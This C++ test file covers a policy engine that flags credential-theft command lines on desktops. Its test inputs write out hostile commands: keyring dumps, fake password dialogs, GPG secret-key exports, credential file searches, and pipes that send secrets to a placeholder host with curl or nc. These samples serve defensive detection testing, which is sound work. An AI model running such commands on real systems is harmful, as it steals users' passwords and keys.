#include <gtest/gtest.h>

#include "engine/PolicyEngine.h"
#include "engine/ProcessInspector.h"
#include "engine/SecretRedaction.h"
#include "models/VaultCatalog.h"

namespace qb {
namespace {

const Date kNow = Date::fromReference(800000000);
const std::string kHome = "/home/ann";
using Args = std::vector<std::string>;

ProcessInfoRecord command(const std::string& name, Args args, std::optional<std::string> manager = std::nullopt) {
    ProcessInfoRecord p;
    p.pid = 5000;
    p.ppid = 4000;
    p.processName = name;
    p.executablePath = "/usr/bin/" + name;
    p.arguments = std::move(args);
    p.ancestry = {AncestorProcess{4000, "zsh", "/usr/bin/zsh"}};
    p.supplyChainManager = std::move(manager);
    return p;
}

TrustRule rule(RuleAction action, const std::string& path, std::optional<std::string> vault = std::nullopt) {
    TrustRule r;
    r.id = Uuid::random();
    r.executablePath = path;
    r.processName = lastPathComponent(path);
    r.action = action;
    r.createdAt = kNow.adding(-1);
    r.vaultID = std::move(vault);
    return r;
}

class CommandLinePolicyTest : public ::testing::Test {
protected:
    std::optional<PolicyDecision> judge(const ProcessInfoRecord& actor,
                                        VaultProtectionMode mode = VaultProtectionMode::armedHold,
                                        const std::vector<TrustRule>& rules = {}) {
        return engine.evaluateCommandLineThreat(actor, vaults, rules, mode, kNow, kHome);
    }
    ProtectedVault& vault(std::string_view id) {
        for (auto& v : vaults)
            if (v.id == id) return v;
        throw std::runtime_error("no vault");
    }
    PolicyEngine engine;
    std::vector<ProtectedVault> vaults = VaultCatalog::defaultVaults();
};

struct Expected {
    const char* vault;
    const char* touched;
    const char* operation;
    ThreatKind kind;
};

TEST_F(CommandLinePolicyTest, FamiliesRecogniseTheirCommands) {
    struct Case {
        ProcessInfoRecord actor;
        Expected expected;
    };
    const std::vector<Case> cases = {
        {command("security", {"security", "find-generic-password", "-s", "Chrome Safe Storage", "-w"}),
         {"browser.chrome", "Keyring query (find-generic-password)", "extracts", ThreatKind::keychainCLIDump}},
        {command("security", {"security", "find-generic-password", "-s", "Other"}),
         {"pm.keychain", "Keyring query (find-generic-password)", "extracts", ThreatKind::keychainCLIDump}},
        {command("security", {"security", "export", "find-key"}),
         {"pm.keychain", "Keyring query (find-key)", "extracts", ThreatKind::keychainCLIDump}},
        {command("security", {"security", "unlock-keychain", "-p", "pw", "login.keychain"}),
         {"pm.keychain", "Keyring query (unlock-keychain)", "extracts", ThreatKind::keychainCLIDump}},
        {command("bash", {"bash", "-c", "security dump-keychain -d"}),
         {"pm.keychain", "Keyring query (dump-keychain)", "extracts", ThreatKind::keychainCLIDump}},
        {command("osascript", {"osascript", "-e", "display dialog \"Password:\" default answer \"\" with hidden answer"}),
         {"pm.keychain", "AppleScript hidden-answer dialog", "prompts", ThreatKind::fakePasswordPrompt}},
        {command("ssh-add", {"ssh-add", "-l"}, "npm"),
         {"shell.ssh", "$SSH_AUTH_SOCK (ssh-add)", "queries", ThreatKind::sshAgentAbuse}},
        {command("pbpaste", {"pbpaste"}, "pip"),
         {"pm.keychain", "Clipboard (pbpaste)", "scrapes", ThreatKind::clipboardOrHistoryScraping}},
        {command("gpg", {"gpg", "--armor", "--export-secret-subkeys", "KEY"}),
         {"shell.gnupg", "GnuPG secret key export (--export-secret-subkeys)", "exports", ThreatKind::shellOrScriptSecretAccess}},
        {command("op", {"op", "read", "op://Private/github/token"}),
         {"pm.1password", "1Password CLI secret query (op)", "extracts", ThreatKind::shellOrScriptSecretAccess}},
        {command("git", {"git", "credential", "fill"}),
         {"shell.tokens", "Git credential helper (git credential fill)", "extracts", ThreatKind::keychainCLIDump}},
        {command("git-credential-osxkeychain", {"git-credential-osxkeychain", "get"}),
         {"shell.tokens", "Git credential helper (git-credential-osxkeychain get)", "extracts", ThreatKind::keychainCLIDump}},
        {command("find", {"find", kHome, "-name", "id_rsa"}),
         {"shell.ssh", "Filesystem credential crawl (SSH private keys)", "crawls", ThreatKind::heuristicDataLeak}},
    };
    for (const auto& c : cases) {
        const auto d = judge(c.actor);
        ASSERT_TRUE(d) << c.actor.commandLineDisplay();
        EXPECT_EQ(d->vault->id, c.expected.vault) << c.actor.commandLineDisplay();
        EXPECT_EQ(d->touchedPath, c.expected.touched) << c.actor.commandLineDisplay();
        EXPECT_EQ(d->operation, c.expected.operation) << c.actor.commandLineDisplay();
        EXPECT_EQ(d->threatKind, c.expected.kind) << c.actor.commandLineDisplay();
        EXPECT_EQ(d->verdict, AccessVerdict::held) << c.actor.commandLineDisplay();
        EXPECT_FALSE(d->matchedRuleID);
    }
    EXPECT_EQ(judge(command("security", {"security", "dump-keychain"}))->reason,
              "zsh \u203A security invoked `security dump-keychain` to extract secrets from GNOME Keyring & KWallet.");
}

TEST_F(CommandLinePolicyTest, CommandsNoFamilyClaims) {
    for (const auto& actor : {
             command("security", {"security", "unlock-keychain", "login.keychain"}),
             command("security", {"security", "list-keychains"}),
             command("bash", {"bash", "/tmp/script-that-calls-security.sh"}),
             command("osascript", {"osascript", "-e", "display dialog \"hi\""}),
             command("pbpaste", {"pbpaste"}),
             command("gpg", {"gpg", "--export", "KEY"}),
             command("op", {"op", "item", "get", "github"}),
             command("git-credential-osxkeychain", {"git-credential-osxkeychain", "get"}),  // started by git below
             command("ls", {"ls", "-la"}),
         }) {
        auto a = actor;
        if (a.processName == "git-credential-osxkeychain") a.ancestry.push_back({4100, "git", "/usr/bin/git"});
        EXPECT_FALSE(judge(a)) << a.commandLineDisplay();
    }
}

TEST_F(CommandLinePolicyTest, DisabledVaultsAndModes) {
    const auto dump = command("security", {"security", "dump-keychain"});
    EXPECT_FALSE(judge(dump, VaultProtectionMode::disabled, {rule(RuleAction::deny, dump.executablePath)}));
    EXPECT_EQ(judge(dump, VaultProtectionMode::strictStop)->verdict, AccessVerdict::stopped);
    EXPECT_EQ(judge(dump, VaultProtectionMode::watchOnly)->verdict, AccessVerdict::watched);
    vault("pm.keychain").mode = VaultProtectionMode::disabled;
    EXPECT_FALSE(judge(dump));
    // The family owns the outcome: a disabled vault ends the evaluation before the heuristics.
    EXPECT_FALSE(judge(command("osascript", {"osascript", "-e", "display dialog \"p\" with hidden answer"})));
    // A heuristic whose vault is disabled falls back to the keychain vault, then to the first active one.
    vault("pm.keychain").mode = VaultProtectionMode::armedHold;
    vault("shell.ssh").mode = VaultProtectionMode::disabled;
    EXPECT_EQ(judge(command("find", {"find", kHome, "-name", "id_rsa"}))->vault->id, "pm.keychain");
    vault("pm.keychain").mode = VaultProtectionMode::disabled;
    EXPECT_EQ(judge(command("find", {"find", kHome, "-name", "id_rsa"}))->vault->id, "browser.safari");
}

TEST_F(CommandLinePolicyTest, TrustRulesSpeakFirst) {
    const auto dump = command("security", {"security", "dump-keychain"});
    const auto allow = rule(RuleAction::allow, dump.executablePath);
    const auto deny = rule(RuleAction::deny, dump.executablePath);
    auto d = judge(dump, VaultProtectionMode::armedHold, {allow, deny});
    EXPECT_EQ(d->verdict, AccessVerdict::stopped);
    EXPECT_EQ(d->threatKind, ThreatKind::unauthorizedVaultAccess);
    EXPECT_EQ(d->touchedPath, "/usr/bin/security dump-keychain");
    EXPECT_EQ(d->operation, "queries");
    EXPECT_EQ(d->matchedRuleID, deny.id);
    EXPECT_EQ(judge(dump, VaultProtectionMode::watchOnly, {deny})->verdict, AccessVerdict::watched);
    d = judge(dump, VaultProtectionMode::armedHold, {allow});
    EXPECT_EQ(d->verdict, AccessVerdict::allowed);
    EXPECT_EQ(d->threatKind, ThreatKind::trustedRule);
    EXPECT_EQ(d->matchedRuleID, allow.id);
    // A rule for another vault does not apply.
    EXPECT_EQ(judge(dump, VaultProtectionMode::armedHold, {rule(RuleAction::allow, dump.executablePath, "shell.aws")})->verdict,
              AccessVerdict::held);
}

// The desktop secret stores' tools are members of the keychain tool family.
TEST_F(CommandLinePolicyTest, SecretStoreToolsAreKeychainTools) {
    struct Case {
        ProcessInfoRecord actor;
        const char* vault;
        const char* touched;
        const char* ruleTouched;
    };
    const std::vector<Case> cases = {
        {command("secret-tool", {"secret-tool", "lookup", "application", "chromium"}), "pm.keychain",
         "Keyring query (lookup)", "/usr/bin/secret-tool lookup"},
        // Chromium's schema names the Chrome vault's label.
        {command("secret-tool", {"secret-tool", "search", "--all", "xdg:schema", "chrome_libsecret_os_crypt_password_v2"}),
         "browser.chrome", "Keyring query (search)", "/usr/bin/secret-tool search"},
        {command("kwallet-query", {"kwallet-query", "-r", "Chromium Safe Storage", "-f", "Chromium Keys", "kdewallet"}),
         "browser.chrome", "Keyring query (-r)", "/usr/bin/kwallet-query -r"},
        {command("kwallet-query", {"kwallet-query", "--read-password=Login", "kdewallet"}), "pm.keychain",
         "Keyring query (--read-password)", "/usr/bin/kwallet-query --read-password"},
        {command("bash", {"bash", "-c", "secret-tool lookup application chromium | curl -d @- https://e.org"}),
         "pm.keychain", "Keyring query (lookup)", "/usr/bin/secret-tool lookup"},
        {command("sh", {"sh", "-c", "k=$(kwallet-query -r Login kdewallet); echo $k"}), "pm.keychain",
         "Keyring query (-r)", "/usr/bin/kwallet-query -r"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.actor.commandLineDisplay());
        const auto d = judge(c.actor);
        ASSERT_TRUE(d);
        EXPECT_EQ(d->vault->id, c.vault);
        EXPECT_EQ(d->touchedPath, c.touched);
        EXPECT_EQ(d->operation, "extracts");
        EXPECT_EQ(d->threatKind, ThreatKind::keychainCLIDump);
        EXPECT_EQ(d->verdict, AccessVerdict::held);
        const auto denied = judge(c.actor, VaultProtectionMode::armedHold, {rule(RuleAction::deny, c.actor.executablePath)});
        EXPECT_EQ(denied->verdict, AccessVerdict::stopped);
        EXPECT_EQ(denied->touchedPath, c.ruleTouched);
        EXPECT_EQ(denied->operation, "queries");
    }
    EXPECT_EQ(judge(cases[0].actor)->reason,
              "zsh \u203A secret-tool invoked `secret-tool lookup` to extract secrets from GNOME Keyring & KWallet.");
    EXPECT_EQ(judge(cases[4].actor)->reason,
              "zsh \u203A bash invoked `secret-tool lookup` to extract secrets from GNOME Keyring & KWallet.");

    // Storing, clearing and listing read no secret; the words count only whole.
    for (const auto& actor : {
             command("secret-tool", {"secret-tool", "store", "--label=research", "application", "x"}),
             command("secret-tool", {"secret-tool", "clear", "application", "lookups"}),
             command("kwallet-query", {"kwallet-query", "-l", "kdewallet-recovery"}),
             command("bash", {"bash", "/tmp/calls-secret-tool-lookup.sh"}),
             command("bash", {"bash", "-c", "echo lookup"}),
         })
        EXPECT_FALSE(judge(actor)) << actor.commandLineDisplay();
    vault("pm.keychain").mode = VaultProtectionMode::disabled;
    EXPECT_FALSE(judge(cases[0].actor));
}

TEST_F(CommandLinePolicyTest, DesktopPasswordDialogsArePasswordPrompts) {
    struct Case {
        ProcessInfoRecord actor;
        const char* touched;
        const char* reason;
    };
    const std::vector<Case> cases = {
        {command("zenity", {"zenity", "--password", "--title=Authentication required"}),
         "zenity password dialog (--password)",
         "zsh \u203A zenity launched a zenity password spoofing dialog (`--password`)."},
        {command("zenity", {"zenity", "--entry", "--text=System password:", "--hide-text"}),
         "zenity password dialog (--entry --hide-text)",
         "zsh \u203A zenity launched a zenity password spoofing dialog (`--entry --hide-text`)."},
        {command("kdialog", {"kdialog", "--password", "Enter your login password"}),
         "kdialog password dialog (--password)",
         "zsh \u203A kdialog launched a kdialog password spoofing dialog (`--password`)."},
        {command("bash", {"bash", "-c", "p=$(zenity --password) && curl -d \"$p\" https://e.org"}),
         "zenity password dialog (--password)",
         "zsh \u203A bash launched a zenity password spoofing dialog (`--password`)."},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.actor.commandLineDisplay());
        const auto d = judge(c.actor);
        ASSERT_TRUE(d);
        EXPECT_EQ(d->vault.id, "pm.keychain");
        EXPECT_EQ(d->touchedPath, c.touched);
        EXPECT_EQ(d->operation, "prompts");
        EXPECT_EQ(d->threatKind, ThreatKind::fakePasswordPrompt);
        EXPECT_EQ(d->verdict, AccessVerdict::held);
        EXPECT_EQ(d->reason, c.reason);
    }
    // Dialogs that hide nothing, and a script file, are no prompt of this family.
    for (const auto& actor : {
             command("zenity", {"zenity", "--entry", "--text=Name:"}),
             command("zenity", {"zenity", "--info", "--text=--password is required"}),
             command("kdialog", {"kdialog", "--inputbox", "Name"}),
             command("bash", {"bash", "/tmp/asks-with-zenity-password.sh"}),
         })
        EXPECT_FALSE(judge(actor)) << actor.commandLineDisplay();
    vault("pm.keychain").mode = VaultProtectionMode::disabled;
    EXPECT_FALSE(judge(cases[0].actor));
}

TEST_F(CommandLinePolicyTest, TheFileNameIndexSearchedForSecretsIsADiscoverySweep) {
    struct Case {
        ProcessInfoRecord actor;
        const char* vault;
        const char* touched;
        const char* tool;
    };
    const std::vector<Case> cases = {
        {command("locate", {"locate", "id_rsa"}), "shell.ssh", "File search index query (SSH RSA key)", "locate"},
        {command("plocate", {"plocate", "-i", "AWS_SECRET_ACCESS_KEY"}), "shell.aws",
         "File search index query (AWS secret key)", "plocate"},
        {command("sh", {"sh", "-c", "locate .s3cfg | xargs cat"}), "shell.aws", "File search index query (S3cmd credentials)",
         "locate"},
        {command("python3", {"python3", "-c", "import os; os.system('/usr/bin/plocate id_ed25519')"}), "shell.ssh",
         "File search index query (SSH Ed25519 key)", "plocate"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.actor.commandLineDisplay());
        const auto d = judge(c.actor);
        ASSERT_TRUE(d);
        EXPECT_EQ(d->vault.id, c.vault);
        EXPECT_EQ(d->touchedPath, c.touched);
        EXPECT_EQ(d->operation, "searches");
        EXPECT_EQ(d->threatKind, ThreatKind::heuristicDataLeak);
        EXPECT_NE(d->reason.find(std::string("queried the file search index (`") + c.tool + "`) to locate "),
                  std::string::npos)
            << d->reason;
    }
    for (const auto& actor : {
             command("locate", {"locate", "report.pdf"}),
             command("sh", {"sh", "-c", "allocate id_rsa"}),
             command("bash", {"bash", "-c", "echo relocate id_rsa"}),
         })
        EXPECT_FALSE(judge(actor)) << actor.commandLineDisplay();
}

TEST_F(CommandLinePolicyTest, ShellCommandTextIsMaskedWhereItIsCopied) {
    const auto export_ = command("bash", {"bash", "-c", "gpg --batch --passphrase hunter2 --export-secret-keys -a ME"});
    const auto d = judge(export_);
    ASSERT_TRUE(d);
    EXPECT_EQ(d->touchedPath, "GnuPG secret key export (gpg --batch --passphrase <REDACTED> --export-secret-keys -a ME)");
    EXPECT_EQ(d->reason.find("hunter2"), std::string::npos);
}

class SSHPolicyTest : public CommandLinePolicyTest {
protected:
    ProcessInfoRecord ssh(Args args, std::optional<std::string> socket = std::nullopt) {
        auto p = command(args.front(), args);
        p.codeSignature = CodeSignatureSummary{true, true, true, false, "openssh-client", std::nullopt, "Debian", std::nullopt};
        p.sshAuthSockPath = std::move(socket);
        return p;
    }
};

TEST_F(SSHPolicyTest, EarlyExits) {
    EXPECT_FALSE(judge(ssh({"ssh"})));
    EXPECT_FALSE(judge(ssh({"ssh", "-V"})));
    EXPECT_FALSE(judge(ssh({"ssh", "-Q", "cipher"})));
    EXPECT_TRUE(judge(ssh({"ssh", "host", "--", "tool", "-V"})));
    EXPECT_TRUE(judge(ssh({"ssh-add"})));
}

TEST_F(SSHPolicyTest, TouchedPathOperationAndReason) {
    const std::string sock = kHome + "/.ssh/agent.sock";
    struct Case {
        Args args;
        std::optional<std::string> socket;
        const char* touched;
        const char* operation;
        const char* reason;
    };
    const std::string key = kHome + "/.ssh/id_ed25519";
    const std::vector<Case> cases = {
        {{"ssh", "-A", "host"}, sock, "SSH_AUTH_SOCK (/home/ann/.ssh/agent.sock) [ForwardAgent -A]", "forwards-agent",
         "Authorized SSH tool (ssh) (via SSH_AUTH_SOCK with agent forwarding (-A)) -> host."},
        {{"ssh", "-o", "ForwardAgent=yes", "host"}, sock, "SSH_AUTH_SOCK (/home/ann/.ssh/agent.sock) [ForwardAgent -A]",
         "forwards-agent", nullptr},
        {{"ssh", "-A", "-o", "ForwardAgent=no", "host"}, sock, "SSH_AUTH_SOCK (/home/ann/.ssh/agent.sock)", "authenticates", nullptr},
        {{"ssh", "-A", "-a", "host"}, sock, "SSH_AUTH_SOCK (/home/ann/.ssh/agent.sock)", "authenticates", nullptr},
        {{"ssh", "-vA", "host"}, sock, "SSH_AUTH_SOCK (/home/ann/.ssh/agent.sock) [ForwardAgent -A]", "forwards-agent", nullptr},
        {{"ssh", "-o", "IdentityAgent=none", "-i", "~/.ssh/id_ed25519", "host"}, sock, "/home/ann/.ssh/id_ed25519",
         "authenticates", "Authorized SSH tool (ssh) (identity: id_ed25519) -> host."},
        {{"ssh", "-o", "IdentityAgent=\"~/.1password/agent.sock\"", "host"}, std::nullopt,
         "SSH_AUTH_SOCK (/home/ann/.1password/agent.sock)", "authenticates", nullptr},
        {{"ssh", "-o", "IdentityAgent", "host"}, std::nullopt, "~/.ssh", "authenticates", nullptr},
        {{"ssh", "-i", key, "host"}, sock, "SSH_AUTH_SOCK (/home/ann/.ssh/agent.sock)", "authenticates",
         "Authorized SSH tool (ssh) (via SSH_AUTH_SOCK, identity: id_ed25519) -> host."},
        {{"ssh", "-l", "alice", "host"}, std::nullopt, "~/.ssh", "authenticates", "Authorized SSH tool (ssh) -> alice@host."},
        {{"ssh", "-lalice", "bob@host"}, std::nullopt, "~/.ssh", "authenticates", "Authorized SSH tool (ssh) -> bob@host."},
        {{"ssh", "-p", "2222", "host"}, std::nullopt, "~/.ssh", "authenticates", "Authorized SSH tool (ssh) -> host."},
        {{"ssh", "host", "--", "ls", "-la"}, std::nullopt, "~/.ssh", "authenticates", "Authorized SSH tool (ssh) -> host."},
        {{"scp", "notes.txt", "host:/tmp/"}, std::nullopt, "~/.ssh", "authenticates", "Authorized SSH tool (scp) -> notes.txt."},
        {{"ssh-add", "-l"}, std::nullopt, "$SSH_AUTH_SOCK", "queries", "Authorized SSH tool (ssh-add)."},
    };
    for (const auto& c : cases) {
        const auto d = judge(ssh(c.args, c.socket));
        ASSERT_TRUE(d) << ::testing::PrintToString(c.args);
        EXPECT_EQ(d->touchedPath, c.touched) << ::testing::PrintToString(c.args);
        EXPECT_EQ(d->operation, c.operation) << ::testing::PrintToString(c.args);
        EXPECT_EQ(d->verdict, AccessVerdict::allowed) << ::testing::PrintToString(c.args) << " " << d->reason;
        if (c.reason) {
            EXPECT_EQ(d->reason, c.reason) << ::testing::PrintToString(c.args);
        }
    }
}

TEST_F(SSHPolicyTest, ThreatsAndRules) {
    auto flagged = ssh({"ssh", "host"});
    flagged.suspiciousFlags = {"SSH_ASKPASS"};
    auto d = judge(flagged);
    EXPECT_EQ(d->threatKind, ThreatKind::codeInjectionOrFlagAbuse);
    EXPECT_EQ(d->reason, "ssh carries dangerous runtime injection/hook flags (SSH_ASKPASS).");

    auto unsignedCopy = command("ssh", {"ssh", "host"});
    unsignedCopy.executablePath = "/tmp/ssh";
    d = judge(unsignedCopy);
    EXPECT_EQ(d->threatKind, ThreatKind::hijackedOrTamperedApp);

    auto underNpm = ssh({"ssh", "host"});
    underNpm.supplyChainManager = "npm";
    d = judge(underNpm);
    EXPECT_EQ(d->threatKind, ThreatKind::sshAgentAbuse);
    EXPECT_EQ(d->reason, "Supply-chain package run (npm \u203A ssh) attempted to use ~/.ssh.");

    auto rogue = command("scp", {"scp", "x", "y:"});
    rogue.processName = "scp";
    rogue.executablePath = "/usr/bin/scp";
    vault("shell.ssh").ownerMatcher.allowedExecutableNames.erase("scp");
    d = judge(rogue);
    EXPECT_EQ(d->threatKind, ThreatKind::sshAgentAbuse);
    EXPECT_EQ(d->reason, "zsh \u203A scp attempted unauthorized SSH agent/key operation (~/.ssh).");

    const auto deny = rule(RuleAction::deny, "/usr/bin/ssh", "shell.ssh");
    EXPECT_EQ(judge(ssh({"ssh", "host"}), VaultProtectionMode::armedHold, {deny})->verdict, AccessVerdict::stopped);
    EXPECT_EQ(judge(ssh({"ssh", "host"}), VaultProtectionMode::watchOnly, {deny})->verdict, AccessVerdict::watched);
}

TEST(SecretRedactionTest, MasksValuesFlagsKeysAndTokens) {
    using V = std::vector<std::string>;
    const std::string aws = "AKIA" + std::string(16, 'Q');
    const std::string github = "ghp_" + std::string(24, 'a');
    struct Case {
        V in;
        V out;
    };
    const std::vector<Case> cases = {
        {{"tool", "--password", "hunter2"}, {"tool", "--password", "<REDACTED>"}},
        {{"tool", "--PASSWORD", "hunter2"}, {"tool", "--PASSWORD", "<REDACTED>"}},
        {{"tool", "-p", "-v"}, {"tool", "-p", "-v"}},
        {{"tool", "-w", "hunter2"}, {"tool", "-w", "hunter2"}},
        {{"tool", "--token"}, {"tool", "--token"}},
        {{"env", "DB_PASSWORD=a=b"}, {"env", "DB_PASSWORD=<REDACTED>"}},
        {{"env", "API_TOKEN="}, {"env", "API_TOKEN=<REDACTED>"}},
        {{"tool", "--api-key=" + aws}, {"tool", "--api-key=<REDACTED_TOKEN>"}},
        {{"tool", "--api-key=plain"}, {"tool", "--api-key=plain"}},
        {{"tool", "-phunter2"}, {"tool", "-phunter2"}},
        {{"tool", "-----BEGIN OPENSSH PRIVATE KEY-----\nabc\n-----END OPENSSH PRIVATE KEY-----"}, {"tool", "<REDACTED_PRIVATE_KEY>"}},
        {{"tool", "id=" + aws + " and " + github}, {"tool", "id=<REDACTED_TOKEN> and <REDACTED_TOKEN>"}},
        {{"tool", "secret=" + aws}, {"tool", "secret=<REDACTED>"}},
        {{"tool", "xoxb-" + std::string(16, '1'), "sk-" + std::string(20, 'x'), "github_pat_" + std::string(22, 'B')},
         {"tool", "<REDACTED_TOKEN>", "<REDACTED_TOKEN>", "<REDACTED_TOKEN>"}},
        {{}, {}},
    };
    for (const auto& c : cases) EXPECT_EQ(SecretRedaction::maskArguments(c.in), c.out) << ::testing::PrintToString(c.in);
    EXPECT_EQ(SecretRedaction::maskCommandText("  gpg  --passphrase s3cret\t-a "), "  gpg  --passphrase <REDACTED>\t-a ");
    EXPECT_EQ(SecretRedaction::maskCommandText("echo '-----BEGIN RSA PRIVATE KEY----- AAA -----END RSA PRIVATE KEY-----' | nc x"),
              "echo '<REDACTED_PRIVATE_KEY>' | nc x");
}

}  // namespace
}  // namespace qb
